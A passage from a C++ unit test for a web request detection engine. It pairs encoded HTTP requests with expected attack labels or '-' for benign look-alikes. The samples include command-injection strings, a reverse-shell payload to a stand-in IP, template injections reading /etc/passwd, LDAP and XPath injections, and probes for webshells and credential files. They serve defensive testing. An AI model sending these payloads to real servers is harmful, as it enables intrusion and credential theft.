      {"/ping?host=^n^e^t^stat", "Command_Injection_Attempt"},
      {"/ping?host=cat+${f//x/}", "Command_Injection_Attempt"},
      {"/ping?host=sh+-i+>%26+/dev/tcp/198.51.100.7/9+0>%261", "Command_Injection_Attempt"},
      {"/ping?host=base64+-d<<<aWQK", "Command_Injection_Attempt"},
      {"/ping?host=type%25WINDIR:~0,1%25x", "Command_Injection_Attempt"},
      {"/ping?host=un%5C%0Aame", "Command_Injection_Attempt"},
      {"/search?q=rock'n'roll+o'brien", "-"},
      {"/search?q=%22best%22+deals+%7Bnew%7D", "-"},
      // LDAP: a filter closed early and a term or branch opened.
      {"/login?user=*)!(telephoneNumber=*", "LDAP_Injection_Attempt"},
      {"/login?user=*)+(|(cn=*", "LDAP_Injection_Attempt"},
      {"/login?user=admin)(%26)", "LDAP_Injection_Attempt"},
      {"/login?user=*(|(mail=*))", "LDAP_Injection_Attempt"},
      {"/api/users?filter=(name+eq+'x')+and+(age+gt+3)", "-"},
      {"/login?user=(givenName=jo*)", "LDAP_Injection_Attempt"},
      {"/login?user=mail:1.2.840.113556.1.4.803:=2", "LDAP_Injection_Attempt"},
      {"/wiki?title=Mercury_(planet)", "-"},
      {"/login?username=*", "LDAP_Injection_Attempt"},
      {"/login?user=admin*))%00", "LDAP_Injection_Attempt"},
      {"/api/products?populate=*", "-"},
      {"/!(()&&!|*|*|", "LDAP_Injection_Attempt"},
      {"/search?q=%5E(%23%24!%40%23%24)(()))******", "LDAP_Injection_Attempt"},
      {"/comments?text=thanks+:))))))", "-"},
      // XPath: a predicate closed early, XPath functions after a quote, location axes.
      {"/user?name=%27%5D%20%7C%20%2F%2Fuser%2F*%5Bcontains(*,%27", "XPath_Injection_Attempt"},
      {"/login?user=x%27+or+starts-with(name(/*),%27a%27)", "XPath_Injection_Attempt"},
      {"/q?x=/descendant::node()", "XPath_Injection_Attempt"},
      {"/q?x=/user%5Bcontains(name,%27a%27)%5D", "XPath_Injection_Attempt"},
      {"/q?x=string(/user[name/text()='a'])", "XPath_Injection_Attempt"},
      {"/api?ids=[%22a%22,%22b%22]&sort=name", "-"},
      // Header injection: any line end, then a header name or a second message.
      {"/%0d%0aX-Frame-Options:%20ALLOWALL", "CRLF_Injection_Attempt"},
      {"/?lang=%250aUpgrade:websocket", "CRLF_Injection_Attempt"},
      {"/%E5%98%8ARefresh:0", "CRLF_Injection_Attempt"},
      {"/%c4%8d%c4%8aContent-Type:text/html", "CRLF_Injection_Attempt"},
      {"/go?u=%0d%0aHTTP/1.1%20200%20OK", "CRLF_Injection_Attempt"},
      {"/search?q=po%C4%8Det:+5", "-"},
      // Templates: rules that start with "#" are rules, not comments of the file.
      {"/p?name=%23%7B7*7%7D", "Template_Injection_Attempt"},
      {"/p?name=%23set($a=1)", "Template_Injection_Attempt"},
      {"/p?name=%7B%7Bdump(app)%7D%7D", "Template_Injection_Attempt"},
      {"/ciwweb.pl?hid_Random=[%2542154*40638%25]", "Template_Injection_Attempt"},
      {"/p?name={{%20include(%27/etc/passwd%27)%20}}", "Template_Injection_Attempt"},
      {"/p?name={{config.items()}}", "Template_Injection_Attempt"},
      {"/p?name=%7B%7B%20%277%27*7%20%7D%7D", "Template_Injection_Attempt"},
      // A page's own helper call left unrendered in a link a crawler follows.
      {"/%7B%7Broute(%27offer%27)%7D%7D", "-"},
      {"/p?next={{%20url(%27/home%27)%20}}&t={{__(%27menu.title%27)}}", "-"},
      // A script's copies and sources, a Java application's database settings.
      {"/shop/public/Copy_of_add.jsp", "Backup_File_Access"},
      {"/shop/public/add.jsp.tar.gz", "Backup_File_Access"},
      {"/shop/public/add.jsp,v", "Backup_File_Access"},
      {"/configuration.php_new", "Backup_File_Access"},
      {"/shop/db.properties", "Sensitive_File_Access"},
      {"/research/virtual-museum/copy_of_anatomy-museum", "-"},
      {"/files/2024-11/copy_of_img_3389.jpg.webp?itok=x", "-"},
      // Copies of WordPress's configuration and pages that show PHP's, under any name.
      {"/wp-config%20fix.txt", "Sensitive_File_Access"},
      {"/wp-config_old", "Sensitive_File_Access"},
      {"/admin/sys_phpinfo.php", "Sensitive_File_Access"},
      {"/index.php?page=phpinfo", "Sensitive_File_Access"},
      {"/blog/editing-wp-config-safely/", "-"},
      {"/search?q=phpinfo", "-"},
      // Format strings: one conversion with a huge width or a star is enough; a lone "%s" or an
      // escape encoded over and over is not.
      {"/p?q=%25.1024d", "Possible_Format_String_Attack"},
      {"/p?q=%25-1000s&x=1", "Possible_Format_String_Attack"},
      {"/p?q=%*d", "Possible_Format_String_Attack"},
      {"/p?q=%25s", "-"},
      {"/search/inauguraci%2525252525252525C3%2525252525252525B3n", "-"},
      // Webshell hunters' names: extensions no server runs, hidden scripts, prefixed front
      // pages, and WordPress-like names WordPress never ships; its own top files stay quiet.
      {"/randkeyword.PhP7", "Webshell_Access"},
      {"/gank.php.php", "Webshell_Access"},
      {"/ruf.php5.suspected", "Webshell_Access"},
      {"/.alf.php", "Webshell_Access"},
      {"/11index.php", "Webshell_Access"},
      {"/xindex.php", "Webshell_Access"},
      {"/programming/java/jindex.php", "-"},
      {"/adminfuns.php", "Webshell_Access"},
      {"/wp_wrong_datlib.php", "Webshell_Access"},
      // Probes of real sites' scanners that name no known path.
      {"/App/?content=die(md5(HelloThinkPHP))", "Remote_Code_Execution_Attempt"},
      {"/media/media.php?1=assert&2=die%28pi%28%29%2A42%29%3B", "Remote_Code_Execution_Attempt"},
      {"/?a=echo%20-n%20HelloNginx%7Cmd5sum", "Command_Injection_Attempt"},
      {"/nmc_sync.php?center_ip=127.0.0.1&template_path=|rm+eSUZTM.txt|cat", "Command_Injection_Attempt"},
      {"/laws/search?q=dfb{{{this}}}xca&type=codex", "Template_Injection_Attempt"},
      {"/news/search?q=data%3a%3bbase64%2cJyI%2bPHNjcmlwdD5uZXRzcGFya2VyKDB4MDgzMjg1KTwvc2NyaXB0Pg%3d%3d",
       "Cross_Site_Scripting_Attack"},
      {"/files?list=a.txt|b.txt&sum=md5", "-"},
      {"/ping.php?host=ipconfig%20/all%27", "Command_Injection_Attempt"},
      {"/ping.php?host=whoami%23", "Command_Injection_Attempt"},
      {"/ping.php?host=%26reg%20query%20HKLM", "Command_Injection_Attempt"},
      {"/ping.php?host=0%26findstr%20/s%20password%20*.txt", "Command_Injection_Attempt"},
      {"/search?q=hostname+(computer)", "-"},
      {"/ping.php?host=0%26ipconfig)", "Command_Injection_Attempt"},
      {"/wpindex.php?idb=https://raw.githubusercontent.com/x/x/main/ExV1", "Remote_File_Inclusion_Attempt"},
      {"/chosen.php?p=", "Webshell_Access"},
      {"/wp-content/themes/pridmag/db.php?u", "Webshell_Access"},
      {"/?p=", "-"},
      {"/index.php?p=12", "-"},
      {"/index.php?p=", "-"},
      {"/indexx.php?p=", "Webshell_Access"},
      {"/config/gcp-service-account.json", "Sensitive_File_Access"},
      {"/sendgrid_secret.txt", "Sensitive_File_Access"},
      {"/admin/reset-password.php?token=x", "-"},
      {"/config/sendgrid.json", "Sensitive_File_Access"},
      {"/auth.json", "Sensitive_File_Access"},
      {"/exportsettings.sh", "Sensitive_File_Access"},
      {"/data/authors.json", "-"},
      {"/models/tokenizer.json", "-"},
      {"/public_html.tar.gz", "Backup_File_Access"},
      {"/back.zip", "Backup_File_Access"},
      {"/th1s_1s_a_4o4.html", "Scanner_Probe"},
      {"//vendor/phpunit/phpunit/phpunit.xsd", "Scanner_Probe"},
      {"/ioxi-o.php", "Webshell_Access"},
      {"//modules/smartprestashopthemeadmin/upload/hx.php", "Webshell_Access"},
      {"/assets/images/accesson.php", "Webshell_Access"},
      {"/tmp/x.phtml?a=b", "Webshell_Access"},
      {"/img/thumb.php?src=a.jpg", "-"},
      {"/index1.php", "-"},
      {"/index2.php?option=com_content", "-"},
      {"/wp-good.php", "Webshell_Access"},
      {"/blog/wp-conflg.php", "Webshell_Access"},
      {"/wp-admin/wp-file.php?p=", "Webshell_Access"},
      {"/wp-login.php.php", "Webshell_Access"},
      {"/wp-logi.php", "Webshell_Access"},
      {"/wp-loginx.php", "Webshell_Access"},
      {"/wp-r.php", "Webshell_Access"},
      {"/wp-login.php?action=lostpassword", "-"},
      {"/blog/wp-comments-post.php", "-"},
      {"/wp-cron.php?doing_wp_cron=1379487095.2510800361633300781250", "-"},
      {"/wp-rss2.php", "-"},
      {"/wordpress/wp-trackback.php?p=12", "-"},
      {"/wp-includes/js/tinymce/wp-tinymce.php?c=1&ver=345-20111127", "-"},
      {"/wp-content/plugins/wp-statistics/wp-statistics.php", "-"},
  };
  RequestNormaliser normaliser;
  for (const Case& c : cases) {
    const uint32_t rule = rules.Match(normaliser.Normalise(c.request));
    EXPECT_EQ(rule == ExpressionRules::kNone ? std::string("-") : rules.Rule(rule).description, c.description)
        << c.request;
  }
}

}  // namespace
}  // namespace tervane
